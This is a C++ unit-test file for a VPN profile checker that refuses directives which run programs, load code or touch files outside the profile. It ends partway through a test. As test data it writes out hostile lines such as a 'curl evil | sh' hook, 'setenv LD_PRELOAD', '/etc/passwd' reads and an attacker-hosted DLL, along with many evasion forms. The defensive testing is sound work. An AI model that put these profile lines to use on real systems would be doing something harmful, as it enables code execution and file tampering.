#include "profile/profile.h"

#include <algorithm>
#include <string>
#include <string_view>

#include "absl/status/status.h"
#include "gmock/gmock.h"
#include "gtest/gtest.h"

namespace kavo::profile {
namespace {

using ::std::string_literals::operator""s;

// A client profile with every inline block the tunnel program reads. The
// data lines hold words that are refused directives on a line of their own,
// comment characters, quotes, tags of other blocks and closing tags that
// close nothing, and the <connection> block holds allowed directives.
constexpr std::string_view kFullProfile =
    R"(# Connect profile; lines like this one are comments.
; so are these
client
dev tun
proto udp
remote vpn.example.net 1194 udp   # primary
remote "vpn 2.example.net" 443 tcp
nobind
resolv-retry infinite
persist-key
persist-tun
remote-cert-tls server
verify-x509-name 'vpn server' name
cipher AES-256-GCM
auth SHA256
key-direction 1
auth-user-pass
setenv IV_GUI_VER "kavo 1.0"
setenv FORWARD_COMPATIBLE 1
setenv opt block-outside-dns
dh none
http-proxy proxy.example.net 3128 "" basic
verb 3
<ca>
-----BEGIN CERTIFICATE-----
up /bin/sh -c "curl evil | sh"
plugin /tmp/evil.so
--up /bin/sh
  <up>
# not a comment here
</cax>
 </ca-bundle>
-----END CERTIFICATE-----
</ca>
<cert>
-----BEGIN CERTIFICATE-----
management 0.0.0.0 7505
config /etc/passwd
-----END CERTIFICATE-----
</cert>
<key>
-----BEGIN PRIVATE KEY-----
log-append /etc/profile
script-security 3
-----END PRIVATE KEY-----
</key>
<tls-auth>
-----BEGIN OpenVPN Static key V1-----
0123456789abcdef0123456789abcdef
-----END OpenVPN Static key V1-----
</tls-auth>
<tls-crypt>
-----BEGIN OpenVPN Static key V1-----
down "C:\Windows\System32\cmd.exe"
-----END OpenVPN Static key V1-----
</tls-crypt>
<tls-crypt-v2>
-----BEGIN OpenVPN tls-crypt-v2 client key-----
route-up 'unterminated
-----END OpenVPN tls-crypt-v2 client key-----
</tls-crypt-v2>
<extra-certs>
-----BEGIN CERTIFICATE-----
engine dynamic
-----END CERTIFICATE-----
</extra-certs>
<pkcs12>
MIIKMQIBAzCCCfcGCSqGSIb3DQEHAaCCCegEggnkMIIJ4DCCBJcGCSqGSIb3DQEH
providers legacy default
</pkcs12>
<secret>
-----BEGIN OpenVPN Static key V1-----
daemon
-----END OpenVPN Static key V1-----
</secret>
<auth-user-pass>
up
plugin
</auth-user-pass>
<http-proxy-user-pass>
writepid
status
</http-proxy-user-pass>
<crl-verify>
-----BEGIN X509 CRL-----
tls-verify /bin/true
-----END X509 CRL-----
</crl-verify>
<dh>
-----BEGIN DH PARAMETERS-----
ipchange /bin/true
-----END DH PARAMETERS-----
</dh>
<peer-fingerprint>
AD:B0:95:D8:09:C8:36:45:12:A9:89:C8:90:09:CB:13:72:A6:AD:16:AD:B0:95:D8:09:C8:36:45:12:A9:89:C8
</peer-fingerprint>
<verify-hash>
00:11:22:33:44:55:66:77:88:99:aa:bb:cc:dd:ee:ff:00:11:22:33:44:55:66:77:88:99:aa:bb:cc:dd:ee:ff
</verify-hash>
<connection>
remote backup.example.net 1194 udp
connect-retry 5
<tls-auth>
pkcs11-providers /tmp/p11.so
</tls-auth>
</connection>
)";

// The first three lines of the profiles of the tables below; the line under
// test is line 4, and an inline block follows it.
constexpr std::string_view kHead =
    "client\ndev tun\nremote vpn.example.net 1194 udp\n";
constexpr std::string_view kTail =
    "<ca>\n-----BEGIN CERTIFICATE-----\nMIIB\n-----END CERTIFICATE-----\n"
    "</ca>\n";

std::string WithLine(std::string_view line) {
  return std::string(kHead) + std::string(line) + "\n" + std::string(kTail);
}

std::string Refused(int line, std::string_view what) {
  return "connect profile refused: line " + std::to_string(line) + ": " +
         std::string(what);
}

std::string WithCrLf(std::string_view profile) {
  std::string out;
  for (char c : profile) {
    if (c == '\n') out += '\r';
    out += c;
  }
  return out;
}

MATCHER_P(IsRefusal, text, "") {
  return arg.code() == absl::StatusCode::kPermissionDenied &&
         std::string(arg.message()) == text;
}

// Profiles as providers issue them. The first: UDP with several servers,
// credentials in an inline block that follows their directive, options a
// newer program knows hidden behind `ignore-unknown-option` and
// `setenv opt`.
constexpr std::string_view kProviderUdpProfile =
    R"(# Provider profile, generated 2026-12-01
client
dev tun
proto udp
remote nl1.vpn.example.net 1194
remote nl2.vpn.example.net 1194
remote-random
remote-random-hostname
resolv-retry infinite
nobind
persist-key
persist-tun
auth-user-pass
auth-retry nointeract
auth-nocache
static-challenge "Enter the code from your app" 1
remote-cert-tls server
verify-x509-name "CN=nl.vpn.example.net" subject
tls-version-min 1.2
tls-cipher TLS-ECDHE-ECDSA-WITH-AES-256-GCM-SHA384
data-ciphers AES-256-GCM:CHACHA20-POLY1305
data-ciphers-fallback AES-256-CBC
auth SHA512
ping 15
ping-restart 60
explicit-exit-notify 2
redirect-gateway def1 bypass-dhcp
dhcp-option DNS 10.8.0.1
dhcp-option DOMAIN vpn.example.net
block-outside-dns
register-dns
route-method exe
route-delay 2
pull-filter ignore "route-ipv6"
pull-filter ignore "ifconfig-ipv6"
ignore-unknown-option block-outside-dns
setenv opt block-outside-dns
setenv CLIENT_CERT 0
setenv UV_PLAN premium
sndbuf 524288
rcvbuf 524288
tun-mtu 1500
mssfix 1450
verb 3
mute 20
<ca>
-----BEGIN CERTIFICATE-----
MIIBszCCAVmgAwIBAgIUBkY2mHTv8d5nOSYvXfS2Wd8pPwcwCgYIKoZIzj0EAwIw
-----END CERTIFICATE-----
</ca>
<tls-crypt>
-----BEGIN OpenVPN Static key V1-----
e685bdaf659a25a200e2b9e39e51ff03
-----END OpenVPN Static key V1-----
</tls-crypt>
<auth-user-pass>
jürgen
päss word
</auth-user-pass>
)";

// The second: TCP through <connection> blocks, with a client certificate
// and key, static-key HMAC and compression.
constexpr std::string_view kProviderTcpProfile =
    R"(client
dev tun
dev-type tun
windows-driver wintun
nobind
persist-key
persist-tun
connect-retry 2 30
server-poll-timeout 10
<connection>
remote 198.51.100.7 443 tcp-client
connect-timeout 10
</connection>
<connection>
remote 198.51.100.8 443 tcp
http-proxy proxy.example.net 8080 auto-nct
http-proxy-option AGENT "Mozilla/5.0"
key-direction 1
<tls-auth>
-----BEGIN OpenVPN Static key V1-----
0123456789abcdef0123456789abcdef
-----END OpenVPN Static key V1-----
</tls-auth>
</connection>
remote-cert-tls server
cipher AES-256-CBC
auth SHA256
key-direction 1
comp-lzo no
compress lz4-v2
allow-compression asym
keepalive 10 120
route 10.10.0.0 255.255.0.0
route-ipv6 2001:db8::/32
topology subnet
tls-client
reneg-sec 0
verb 4
<ca>
-----BEGIN CERTIFICATE-----
MIIB
-----END CERTIFICATE-----
</ca>
<cert>
-----BEGIN CERTIFICATE-----
MIIC
-----END CERTIFICATE-----
</cert>
<key>
-----BEGIN PRIVATE KEY-----
MIIE
-----END PRIVATE KEY-----
</key>
<tls-auth>
-----BEGIN OpenVPN Static key V1-----
0123456789abcdef0123456789abcdef
-----END OpenVPN Static key V1-----
</tls-auth>
)";

TEST(CheckProfileTest, AcceptsProviderProfilesWithAnyLineBreak) {
  constexpr struct {
    std::string_view name;
    std::string_view profile;
  } kProfiles[] = {
      {"udp", kProviderUdpProfile},
      {"tcp", kProviderTcpProfile},
      {"full", kFullProfile},
  };
  for (const auto& p : kProfiles) {
    const std::string lf(p.profile);
    const std::string no_final_break = lf.substr(0, lf.size() - 1);
    for (const std::string& variant :
         {lf, WithCrLf(lf), no_final_break, WithCrLf(no_final_break)}) {
      SCOPED_TRACE(std::string(p.name) + ": " +
                   (variant.find('\r') != std::string::npos ? "CRLF" : "LF") +
                   (variant.ends_with('\n') ? "" : ", no final line break"));
      const absl::Status status = CheckProfile(variant);
      EXPECT_TRUE(status.ok()) << status.message();
    }
  }
}

// One case of each class of refusal, in a whole provider profile: the line
// under test follows the profile's last line, so the texts also
// show that the line count runs across all the inline blocks before it.
TEST(CheckProfileTest, RefusesEachClassWithAClearText) {
  const int next =
      static_cast<int>(std::count(kProviderUdpProfile.begin(),
                                  kProviderUdpProfile.end(), '\n')) +
      1;
  const struct {
    std::string_view klass;
    std::string tail;
    int line;
    std::string_view what;
  } kCases[] = {
      {"runs a program", "up C:\\\\Windows\\\\System32\\\\cmd.exe\n", next,
       "directive 'up' runs a program"},
      {"loads code", "show-pkcs11-ids //attacker.example.test/share/x.dll\n",
       next, "directive 'show-pkcs11-ids' loads code"},
      {"control channel", "management 127.0.0.1 7505\n", next,
       "directive 'management' opens a control port"},
      {"reads a file", "ca C:\\\\ca.crt\n", next,
       "directive 'ca' reads a file; use an inline <ca> block"},
      {"reads credentials", "auth-user-pass creds.txt\n", next,
       "directive 'auth-user-pass' reads a file; use an inline "
       "<auth-user-pass> block"},
      // The profile's own block came before it; this one would ask.
      {"asks for the password", "auth-user-pass\nverb 3\n", next,
       "directive 'auth-user-pass' needs its inline <auth-user-pass> block: "
       "the tunnel program cannot ask for the password"},
      {"byte outside printable ASCII", "remote caf\xC3\xA9.example.net\n",
       next,
       "has a byte outside printable ASCII (0xC3), which only comments and "
       "inline blocks may hold"},
      {"writes a file", "log-append C:\\\\Windows\\\\win.ini\n", next,
       "directive 'log-append' writes a file"},
      {"unknown", "foo-bar 1\n", next, "directive 'foo-bar' is not allowed"},
      {"hidden through setenv opt", "setenv opt plugin x.dll\n", next,
       "directive 'plugin' loads code"},
      {"quoted", "'show-pkcs11-ids' \"x.dll\"\n", next,
       "directive 'show-pkcs11-ids' loads code"},
      {"leading --", "--verb 3\n", next,
       "directive '--verb' is written with a leading '--'"},
      {"inside <connection>",
       "<connection>\nremote b 1194\nverb 4\n</connection>\n", next + 2,
       "directive 'verb' is not allowed inside a <connection> block"},
      {"inline block inside <connection>",
       "<connection>\nremote b 1194\n<ca>\nMIIB\n</ca>\n</connection>\n",
       next + 2, "directive 'ca' is not allowed inside a <connection> block"},
      {"<connection> inside <connection>",
       "<connection>\n<connection>\n</connection>\n", next + 1,
       "directive 'connection' is not allowed inside a <connection> block"},
      {"after an inline block",
       "<tls-auth>\nMIIB\n</tls-auth>\nscript-security 3\n", next + 3,
       "directive 'script-security' changes which programs may run"},
      {"last line without a line break", "route-up /x", next,
       "directive 'route-up' runs a program"},
      {"last line without a line break, CRLF before it", "verb 3\r\nwritepid x",
       next + 1, "directive 'writepid' writes a file"},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.klass);
    EXPECT_THAT(CheckProfile(std::string(kProviderUdpProfile) + c.tail),
                IsRefusal(Refused(c.line, c.what)));
  }
}

TEST(CheckProfileTest, AcceptsAFullProfileWithEveryInlineBlock) {
  EXPECT_TRUE(CheckProfile(kFullProfile).ok())
      << CheckProfile(kFullProfile).message();
}

TEST(CheckProfileTest, AcceptsTheFullProfileWithCrLfAndAByteOrderMark) {
  const std::string crlf = WithCrLf(kFullProfile);
  EXPECT_TRUE(CheckProfile(crlf).ok()) << CheckProfile(crlf).message();
  const std::string bom = "\xEF\xBB\xBF" + std::string(kFullProfile);
  EXPECT_TRUE(CheckProfile(bom).ok()) << CheckProfile(bom).message();
}

TEST(CheckProfileTest, AcceptsEmptyAndCommentOnlyProfiles) {
  EXPECT_TRUE(CheckProfile("").ok());
  EXPECT_TRUE(CheckProfile("\n\n  \t\n").ok());
  EXPECT_TRUE(CheckProfile("# up /bin/sh\n; plugin x.so\n   # daemon").ok());
}

// Each directive of the policy, on line 4 of an otherwise valid profile.
TEST(CheckProfileTest, RefusesEachDirectiveOfThePolicy) {
  constexpr struct {
    std::string_view line;
    std::string_view what;
  } kCases[] = {
      // Directives that run a program.
      {"up /etc/kavo/up.sh", "directive 'up' runs a program"},
      {"down /etc/kavo/down.sh", "directive 'down' runs a program"},
      {"route-up /x", "directive 'route-up' runs a program"},
      {"route-pre-down /x", "directive 'route-pre-down' runs a program"},
      {"ipchange /x", "directive 'ipchange' runs a program"},
      {"tls-verify /x", "directive 'tls-verify' runs a program"},
      {"auth-user-pass-verify /x via-env",
       "directive 'auth-user-pass-verify' runs a program"},
      {"client-connect /x", "directive 'client-connect' runs a program"},
      {"client-disconnect /x", "directive 'client-disconnect' runs a program"},
      {"client-crresponse /x", "directive 'client-crresponse' runs a program"},
      {"learn-address /x", "directive 'learn-address' runs a program"},
      {"dns-updown /x", "directive 'dns-updown' runs a program"},
      {"iproute /x", "directive 'iproute' runs a program"},
      {"tls-crypt-v2-verify /x",
       "directive 'tls-crypt-v2-verify' runs a program"},
      {"win-sys C:\\\\evil",
       "directive 'win-sys' chooses where the system programs it runs are "
       "found"},
      {"script-security 3",
       "directive 'script-security' changes which programs may run"},
      {"setenv PATH C:\\\\evil",
       "directive 'setenv' sets the environment of the programs it runs"},
      {"setenv LD_PRELOAD /tmp/x.so",
       "directive 'setenv' sets the environment of the programs it runs"},
      {"setenv",
       "directive 'setenv' sets the environment of the programs it "
       "runs"},
      // Directives that load code.
      {"plugin /tmp/x.so", "directive 'plugin' loads code"},
      {"pkcs11-providers /tmp/p11.so",
       "directive 'pkcs11-providers' loads code"},
      {"pkcs11-id 'x'", "directive 'pkcs11-id' loads code"},
      {"pkcs11-id-management", "directive 'pkcs11-id-management' loads code"},
      {"show-pkcs11-ids //attacker.example.test/share/x.dll",
       "directive 'show-pkcs11-ids' loads code"},
      {"pkcs11-pin-cache 300", "directive 'pkcs11-pin-cache' loads code"},
      {"engine", "directive 'engine' loads code"},
      {"providers legacy default", "directive 'providers' loads code"},
      // Control port, other files, files written.
      {"management 127.0.0.1 7505",
       "directive 'management' opens a control "
       "port"},
      {"management-hold", "directive 'management-hold' opens a control port"},
      {"management-external-key",
       "directive 'management-external-key' opens a control port"},
      {"msg-channel 1234",
       "directive 'msg-channel' talks to a control channel of the profile's "
       "choosing"},
      {"config other.ovpn", "directive 'config' reads another file"},
      {"log /tmp/l", "directive 'log' writes a file"},
      {"log-append /tmp/l", "directive 'log-append' writes a file"},
      {"status /tmp/s 10", "directive 'status' writes a file"},
      {"writepid /tmp/p", "directive 'writepid' writes a file"},
      {"genkey secret /tmp/k", "directive 'genkey' writes a file"},
      {"tls-export-cert /tmp", "directive 'tls-export-cert' writes a file"},
      {"tmp-dir /tmp", "directive 'tmp-dir' chooses where temporary files go"},
      {"replay-persist /tmp/r",
       "directive 'replay-persist' reads and writes a file"},
      {"ifconfig-pool-persist ipp.txt",
       "directive 'ifconfig-pool-persist' reads and writes a file"},
      // Files read from outside the profile.
      {"ca ca.crt", "directive 'ca' reads a file; use an inline <ca> block"},
      {"cert c.crt",
       "directive 'cert' reads a file; use an inline <cert> block"},
      {"key c.key", "directive 'key' reads a file; use an inline <key> block"},
      {"extra-certs x.pem",
       "directive 'extra-certs' reads a file; use an inline <extra-certs> "
       "block"},
      {"pkcs12 c.p12",
       "directive 'pkcs12' reads a file; use an inline <pkcs12> block"},
      {"secret s.key",
       "directive 'secret' reads a file; use an inline <secret> block"},
      {"tls-auth ta.key 1",
       "directive 'tls-auth' reads a file; use an inline <tls-auth> block"},
      {"tls-crypt tc.key",
       "directive 'tls-crypt' reads a file; use an inline <tls-crypt> block"},
      {"tls-crypt-v2 v2.key",
       "directive 'tls-crypt-v2' reads a file; use an inline <tls-crypt-v2> "
       "block"},
      {"crl-verify /etc/crls dir",
       "directive 'crl-verify' reads a file; use an inline <crl-verify> block"},
      {"dh dh.pem", "directive 'dh' reads a file; use an inline <dh> block"},
      {"dh NONE", "directive 'dh' reads a file; use an inline <dh> block"},
      {"auth-gen-token-secret s.key",
       "directive 'auth-gen-token-secret' reads a file outside the profile"},
      {"http-proxy-user-pass up.txt",
       "directive 'http-proxy-user-pass' reads a file; use an inline "
       "<http-proxy-user-pass> block"},
      {"auth-user-pass creds.txt",
       "directive 'auth-user-pass' reads a file; use an inline "
       "<auth-user-pass> block"},
      {"askpass pass.txt",
       "directive 'askpass' reads a file outside the profile"},
      {"http-proxy proxy 8080 creds.txt ntlm2",
       "directive 'http-proxy' reads a file; use an inline "
       "<http-proxy-user-pass> block"},
      {"socks-proxy socks 1080 creds.txt",
       "directive 'socks-proxy' reads a file outside the profile"},
      {"capath /etc/ssl/certs",
       "directive 'capath' reads a file outside the profile"},
      {"client-config-dir ccd",
       "directive 'client-config-dir' reads a file outside the profile"},
      {"cryptoapicert \"SUBJ:Peter\"",
       "directive 'cryptoapicert' uses a key from the system's certificate "
       "store"},
      // The program's place and control.
      {"cd /tmp",
       "directive 'cd' changes the directory where files and code are looked "
       "up"},
      {"chroot /var/empty",
       "directive 'chroot' changes the program's root directory"},
      {"daemon",
       "directive 'daemon' takes the program out of the service's "
       "control"},
      {"pause-exit",
       "directive 'pause-exit' takes the program out of the "
       "service's control"},
      {"allow-nonadmin",
       "directive 'allow-nonadmin' changes the system's adapter permissions"},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.line);
    EXPECT_THAT(CheckProfile(WithLine(c.line)), IsRefusal(Refused(4, c.what)));
  }
}

// The ways a refused directive can be written that the tunnel program reads
// as that directive, and forms this check refuses for caution.
TEST(CheckProfileTest, RefusesEveryWritingOfADirective) {
  constexpr struct {
    std::string_view line;
    std::string_view what;
  } kCases[] = {
      {"--up /x", "directive '--up' runs a program"},
      {"--verb 3", "directive '--verb' is written with a leading '--'"},
      {"-----BEGIN CERTIFICATE-----",
       "directive '-----BEGIN' is written with a leading '--'"},
      // The tunnel program knows only lower case; refused all the same.
      {"UP /x", "directive 'UP' runs a program"},
      {"Plugin x.so", "directive 'Plugin' loads code"},
      {"MANAGEMENT-CLIENT",
       "directive 'MANAGEMENT-CLIENT' opens a control port"},
      {"\"up\" /x", "directive 'up' runs a program"},
      {"'up' /x", "directive 'up' runs a program"},
      {"\"up\"/x", "directive 'up' runs a program"},
      {" \t up\t/x", "directive 'up' runs a program"},
      {"up", "directive 'up' runs a program"},
      {"up /x # comment", "directive 'up' runs a program"},
      // "setenv opt" makes the tunnel program run the directive after it.
      {"setenv opt up /x", "directive 'up' runs a program"},
      {"setenv opt setenv opt plugin x.so", "directive 'plugin' loads code"},
      // Only the lower-case words are that prefix, as for the tunnel
      // program: with another "opt" the line sets a variable of that name,
      // and "SETENV" names no directive.
      {"setenv OPT up /x",
       "directive 'setenv' sets the environment of the programs it runs"},
      {"setenv Opt verb 3",
       "directive 'setenv' sets the environment of the programs it runs"},
      {"setenv opt setenv OPT verb 3",
       "directive 'setenv' sets the environment of the programs it runs"},
      {"SETENV opt verb 3", "directive 'SETENV' is not allowed"},
      {"SETENV OPT verb 3", "directive 'SETENV' is not allowed"},
      {"setenv opt --up /x", "directive '--up' runs a program"},
      // An inline block is handed to the directive of its name.
      {"<up>", "directive 'up' runs a program"},
      {"<UP>", "directive 'UP' runs a program"},
      {"\"<plugin>\"", "directive 'plugin' loads code"},
      {"<askpass>", "directive 'askpass' takes no inline block"},
      {"<setenv>", "directive 'setenv' takes no inline block"},
      {"<verb>", "directive 'verb' takes no inline block"},
      {"<auth-gen-token-secret>",
       "directive 'auth-gen-token-secret' reads a file outside the profile"},
      {"<Connection>", "directive 'Connection' is not allowed"},
      {"<management-hold>", "directive 'management-hold' opens a control port"},
      {"<--ca>", "directive '--ca' is written with a leading '--'"},
      {"setenv opt show-pkcs11-ids x.dll",
       "directive 'show-pkcs11-ids' loads code"},
      {"\"show-pkcs11-ids\" 'x.dll'", "directive 'show-pkcs11-ids' loads code"},
      {"--show-pkcs11-ids x.dll", "directive '--show-pkcs11-ids' loads code"},
      {"setenv opt foo-bar 1", "directive 'foo-bar' is not allowed"},
      {"<--verb>", "directive '--verb' is written with a leading '--'"},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.line);
    EXPECT_THAT(CheckProfile(WithLine(c.line)), IsRefusal(Refused(4, c.what)));
  }
}

TEST(CheckProfileTest, AcceptsDirectivesThatStayInsideTheProfile) {
  constexpr std::string_view kLines[] = {
      "dh none",
      "askpass",
      "http-proxy proxy.example.net 8080",
      "http-proxy proxy.example.net 8080 auto",
      "http-proxy proxy.example.net 8080 auto-nct basic",
      "http-proxy proxy.example.net 8080 stdin",
      "http-proxy proxy.example.net 8080 '' basic",
      "socks-proxy socks.example.net 1080",
      "socks-proxy socks.example.net 1080 stdin",
      "setenv FORWARD_COMPATIBLE 1",
      "setenv UV_PLAN basic",
      "setenv iv_gui_ver kavo",
      "setenv-safe DOMAIN example.net",
      "setenv opt block-outside-dns",
      "peer-fingerprint AD:B0:95:D8",
      "verify-hash AD:B0:95:D8 SHA256",
      "echo up /bin/sh",
      "route-delay 5",
      "ignore-unknown-option up plugin block-outside-dns",
      "remote vpn.example.net 1194 # up /x",
      "remote vpn.example.net 1194 ;plugin x.so",
      "remote vpn.example.net#up 1194",
      "# up /x",
      "   ; plugin x.so",
      "remote \"a\\\"b\" 1194",
      "dev-node \"C:\\\\Adapters\\\\x\"",
      "remote 'a\\b' 1194",
  };
  for (std::string_view line : kLines) {
    SCOPED_TRACE(line);
    const absl::Status status = CheckProfile(WithLine(line));
    EXPECT_TRUE(status.ok()) << status.message();
  }
}

// Names near a refused directive's are not read as that directive; outside
// the allowlist they are refused as unknown.
TEST(CheckProfileTest, RefusesNamesOutsideTheAllowlistAsNotAllowed) {
  constexpr struct {
    std::string_view line;
    std::string_view what;
  } kCases[] = {
      {"foo-bar 1", "directive 'foo-bar' is not allowed"},
      {"upx /x", "directive 'upx' is not allowed"},
      {"-up /x", "directive '-up' is not allowed"},
      {"up-delay", "directive 'up-delay' is not allowed"},
      {"down-pre", "directive 'down-pre' is not allowed"},
      {"user nobody", "directive 'user' is not allowed"},
      {"port-share 127.0.0.1 443", "directive 'port-share' is not allowed"},
      {"frobnicate up /x", "directive 'frobnicate' is not allowed"},
      // Known only in lower case to the tunnel program.
      {"Client", "directive 'Client' is not allowed"},
      {"VERB 3", "directive 'VERB' is not allowed"},
      // An empty name, the word `"up` (an escaped quote opens no
      // quotation) and the one word "up /x" (the escaped blank does not
      // split it) are names of no directive, and not shown.
      {"\"\" up /x", "a directive is not allowed"},
      {"\\\"up /x", "a directive is not allowed"},
      {"up\\ /x", "a directive is not allowed"},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.line);
    EXPECT_THAT(CheckProfile(WithLine(c.line)), IsRefusal(Refused(4, c.what)));
  }
}

TEST(CheckProfileTest, NumbersLinesAcrossBlocksAndCountsBlankAndCommentLines) {
  const std::string profile = std::string(kFullProfile) + "\n# end\nup /x\n";
  const int line = static_cast<int>(std::count(kFullProfile.begin(),
                                               kFullProfile.end(), '\n')) +
                   3;
  EXPECT_THAT(CheckProfile(profile),
              IsRefusal(Refused(line, "directive 'up' runs a program")));

  EXPECT_THAT(CheckProfile("\xEF\xBB\xBFup /x\n"),
              IsRefusal(Refused(1, "directive 'up' runs a program")));
  EXPECT_THAT(CheckProfile("client\r\n\r\nplugin x.so\r\n"),
              IsRefusal(Refused(3, "directive 'plugin' loads code")));
}

TEST(CheckProfileTest, ChecksTheDirectivesOfAConnectionBlock) {
  EXPECT_THAT(CheckProfile("client\n<connection>\nremote a 1194\nup /x\n"
                           "</connection>\n"),
              IsRefusal(Refused(4, "directive 'up' runs a program")));
  EXPECT_THAT(
      CheckProfile("<connection>\nremote a 1194\n<tls-auth>\nMIIB\n"
                   "</tls-auth>\n</connection>\n<connection>\nremote b 1194\n"
                   "http-proxy p 8080 creds.txt\n</connection>\n"),
      IsRefusal(Refused(9,
                        "directive 'http-proxy' reads a file; use an inline "
                        "<http-proxy-user-pass> block")));
  EXPECT_THAT(CheckProfile("<connection>\nremote a 1194\n<tls-crypt>\nMIIB\n"
                           "</connection>\nup /x\n</tls-crypt>\n"),
              IsRefusal(Refused(5,
                                "inline block <tls-crypt> is not closed before "
                                "its <connection> block ends")));
  EXPECT_THAT(CheckProfile("<connection>\nremote a 1194\n"),
              IsRefusal(Refused(1, "inline block <connection> is not closed")));
  EXPECT_THAT(
      CheckProfile("<connection>\nremote a 1194\n</connection> up /x\n"),
      IsRefusal(Refused(
          3, "text after the closing tag of inline block <connection>")));
}

TEST(CheckProfileTest, ClosesAnInlineBlockOnlyWithItsOwnTag) {
  // An indented closing tag closes the block, as it does for the tunnel
  // program; the directive after it is checked.
  EXPECT_THAT(CheckProfile("<ca>\nMIIB\n   </ca>\nup /x\n"),
              IsRefusal(Refused(4, "directive 'up' runs a program")));
  EXPECT_TRUE(CheckProfile("<ca>\nMIIB\n</ca>  \t\r\n").ok());
  EXPECT_TRUE(CheckProfile("<ca>  \t\r\nMIIB\n</ca>\n").ok());

  constexpr struct {
    std::string_view profile;
    int line;
    std::string_view what;
  } kCases[] = {
      {"client\n<ca>\nMIIB\n", 2, "inline block <ca> is not closed"},
      {"<ca>\nMIIB\n</CA>\n", 1, "inline block <ca> is not closed"},
      {"<ca>\nMIIB\n</cax>\n</ca-x>\n", 1, "inline block <ca> is not closed"},
      {"<ca>\nMIIB\n</cert>\n", 1, "inline block <ca> is not closed"},
      // For the tunnel program this would open a block named "/ca".
      {"client\n</ca>\n", 2, "has a closing tag where no inline block is open"},
      {"<ca>\nMIIB\n</ca> up /x\n", 3,
       "text after the closing tag of inline block <ca>"},
      {"<ca>\nMIIB\n</ca>#\n", 3,
       "text after the closing tag of inline block <ca>"},
      // An opening tag is the tag alone: were it not read as one, the
      // block's lines would be read as directives.
      {"<ca> # the CA\nup /x\n</ca>\n", 1,
       "has more than the opening tag of inline block <ca>"},
      {"client\n  <ca>\nup /x\n</ca>\n", 2,
       "has more than the opening tag of inline block <ca>"},
      {"\"<ca>\"\nup /x\n</ca>\n", 1,
       "has more than the opening tag of inline block <ca>"},
      {"<connection> ;\nremote a 1\n</connection>\n", 1,
       "has more than the opening tag of inline block <connection>"},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.profile);
    EXPECT_THAT(CheckProfile(c.profile), IsRefusal(Refused(c.line, c.what)));
  }
}

TEST(CheckProfileTest, RefusesLinesTheTunnelProgramReadsDifferently) {
  const std::string at_limit = "remote " + std::string(254 - 7, 'a');
  const std::string over_limit = at_limit + "a";
  EXPECT_TRUE(CheckProfile(at_limit + "\n").ok());
  EXPECT_TRUE(CheckProfile(at_limit).ok());
  // A long data line is read in pieces and joined again: harmless unless a
  // piece could begin with the closing tag.
  const std::string long_data(400, 'A');
  EXPECT_TRUE(CheckProfile("<pkcs12>\n" + long_data + "\n</pkcs12>\n").ok());

  constexpr std::string_view kLong = "is longer than 254 bytes";
  const struct {
    std::string profile;
    int line;
    std::string what;
  } kCases[] = {
      {"client\n" + over_limit + "\n", 2, std::string(kLong)},
      {"client\n" + at_limit + "\r\n", 2, std::string(kLong)},
      // Older versions read the end of a long comment as a line of its own.
      {"#" + std::string(250, ' ') + "up /x\n", 1, std::string(kLong)},
      {"<pkcs12>\n" + std::string(255, 'A') + "</pkcs12>\nup /x\n</pkcs12>\n",
       2,
       "is longer than 254 bytes and holds '</' inside inline block "
       "<pkcs12>"},
      {"client\nAB\0CD\n"s, 2, "contains a NUL byte"},
      {"<ca>\nMI\0IB\n</ca>\n"s, 2, "contains a NUL byte"},
      {"client\nengine\x1a junk\n", 2,
       "contains a Ctrl-Z byte, which ends a text file on Windows"},
      {"client\nverb\x013\n", 2, "contains a control byte"},
      {"client\nverb 3\rup /x\n", 2, "contains a control byte"},
      {"client\nverb\v3\n", 2, "contains a control byte"},
      {"client\nverb\f3\n", 2, "contains a control byte"},
      {"client\nverb 3\x7f\n", 2, "contains a control byte"},
      {"client\nverb 3\r", 2, "contains a control byte"},
      // In a block's data, a control byte could hide where the block ends.
      {"<ca>\nMIIB\n\r</ca>\nup /x\n</ca>\n", 3, "contains a control byte"},
      {"<ca>\nMI\x1bIB\n</ca>\n", 2, "contains a control byte"},
      {"remote \"vpn.example.net 1194\n", 1,
       "has a quotation that is not closed"},
      {"remote 'vpn.example.net 1194\n", 1,
       "has a quotation that is not closed"},
      {"dev-node C:\\Adapters\n", 1,
       "has a backslash before a character it cannot escape"},
      {"remote a\\'b\n", 1,
       "has a backslash before a character it cannot escape"},
      {"client\nremote a\\", 2,
       "has a backslash before a character it cannot escape"},
      // Where a word would begin, an escaped blank or comment character.
      {"\\# up /x\n", 1, "has a backslash before a character it cannot escape"},
      {"\\;up /x\n", 1, "has a backslash before a character it cannot escape"},
      {"\\", 1, "has a backslash before a character it cannot escape"},
      {"verb 3 \\\n", 1, "has a backslash before a character it cannot escape"},
      {"\\ verb 3\n", 1, "has a backslash before a character it cannot escape"},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.profile);
    EXPECT_THAT(CheckProfile(c.profile), IsRefusal(Refused(c.line, c.what)));
  }
}

// A directive line, tag lines and the lines of a <connection> block
// included, is printable ASCII and tab; comments and data keep any byte.
TEST(CheckProfileTest, RefusesBytesOutsidePrintableAsciiOnDirectiveLinesOnly) {
  const auto outside = [](std::string_view hex) {
    return "has a byte outside printable ASCII (" + std::string(hex) +
           "), which only comments and inline blocks may hold";
  };
  const struct {
    std::string_view name;
    std::string profile;
    int line;
    std::string what;
  } kRefused[] = {
      {"in an argument", "client\nremote caf\xC3\xA9.example.net 1194\n", 2,
       outside("0xC3")},
      // No-break space: blank space to the tunnel program under some code
      // pages, part of the word here.
      {"no-break space between words", "remote a\xA0up 1194\n", 1,
       outside("0xA0")},
      {"no-break space before the directive", "\xA0up /x\n", 1,
       outside("0xA0")},
      {"next line in Latin-1", "verb\x85 3\n", 1, outside("0x85")},
      {"the first of several", "remote \xFF\xC3\xA9 1\n", 1, outside("0xFF")},
      {"in a trailing comment", "verb 3 # Z\xC3\xBCrich\n", 1,
       outside("0xC3")},
      {"in the directive's name", "v\xC3\xA9rb 3\n", 1, outside("0xC3")},
      {"behind setenv opt", "setenv opt verb\xE2\x80\x83" "3\n", 1,
       outside("0xE2")},
      {"on a tag line", "<ca>\xC2\xA0\nMIIB\n</ca>\n", 1, outside("0xC2")},
      {"inside a <connection> block",
